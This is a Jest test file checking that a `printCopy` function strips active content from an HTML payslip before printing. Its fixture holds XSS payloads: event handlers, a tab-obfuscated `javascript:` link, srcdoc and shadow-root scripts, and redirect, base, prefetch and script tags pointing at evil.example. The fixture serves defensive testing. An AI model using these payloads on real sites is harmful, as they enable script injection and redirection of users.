/**
 * @jest-environment jsdom
 */
import { printCopy } from './document_print.web';

/**
 * The numbers in the alerts tell which construct survived when a check fails; 6 to 8 sit inside
 * templates. The `&#x09;` in the link is decoded by the parser to a tab, so the address holds
 * "java", a tab and "script:", which `printCopy` recognizes only because it strips whitespace
 * before testing.
 */
const payslip = `<!DOCTYPE html><html><head><meta charset="utf-8">
<meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/">
<title>Payslip</title><style>td{color:#111}</style><link rel="stylesheet" href="slip.css">
<link rel="prefetch" href="https://evil.example/x"></head>
<body onload="alert(1)"><button id="printSlip" onclick="print()" ONMOUSEOVER="x()">Print</button>
<a href=" java&#x09;script:alert(2)">link</a><img src="data:image/png;base64,AAAA" onerror="alert(3)">
<iframe srcdoc="<script>alert(4)</script>"></iframe><object data="x.swf"></object>
<svg><a xlink:href="javascript:alert(5)"><text>t</text></a></svg>
<noscript><p>no script</p></noscript>
<div><template shadowrootmode="open"><script>alert(6)</script><img src="x" onerror="alert(7)">
<iframe src="https://evil.example/"></iframe><meta http-equiv="refresh" content="0;url=x">
<object data="x.swf"></object><template shadowrootmode="closed"><script>alert(8)</script></template>
</template></div><p>तलब भुक्तानी विवरण</p>
<script>window.print()</script><script src="https://evil.example/x.js"></script></body></html>`;

describe('printCopy', () => {
  const copy = printCopy(payslip, 'Payslip Jestha 2082');
  // Parsing the returned string again checks what a reader of the copy would build from it, not
  // the tree `printCopy` edited.
  const parsed = new DOMParser().parseFromString(copy, 'text/html');

  it('keeps nothing that runs, loads a page or embeds one', () => {
    expect(
      parsed.querySelectorAll('script, noscript, iframe, object, base, meta[http-equiv], template'),
    ).toHaveLength(0);
    // A declarative shadow root's content is not in the tree searched above: none is left.
    expect(copy).not.toMatch(/shadowrootmode|alert\([678]\)/i);
    // Joined as `name=value`, one list serves both checks below: the `^on` pattern sees the name,
    // the `script:` pattern the value.
    const attributes = [...parsed.querySelectorAll('*')].flatMap((element) =>
      [...element.attributes].map((attribute) => `${attribute.name}=${attribute.value}`),
    );
    expect(attributes.filter((entry) => /^on/i.test(entry))).toEqual([]);
    expect(attributes.filter((entry) => /script:/i.test(entry.replace(/\s/g, '')))).toEqual([]);
    // The fixture has two links; the prefetch goes and the stylesheet stays, since the printed
    // look depends on it.
    expect([...parsed.querySelectorAll('link')].map((link) => link.rel)).toEqual(['stylesheet']);
  });

  it('keeps what is printed: text, style, pictures, and takes the name as its title', () => {
    expect(parsed.title).toBe('Payslip Jestha 2082');
    expect(parsed.body.textContent).toContain('तलब भुक्तानी विवरण');
    expect(parsed.querySelector('style')?.textContent).toBe('td{color:#111}');
    expect(parsed.querySelector('img')?.getAttribute('src')).toBe('data:image/png;base64,AAAA');
    // Only the button's handlers are removed, not the button itself.
    expect(parsed.getElementById('printSlip')?.textContent).toBe('Print');
    // The root element's `outerHTML` carries no doctype, so `printCopy` has to put one in front.
    expect(copy.startsWith('<!DOCTYPE html>')).toBe(true);
  });
});
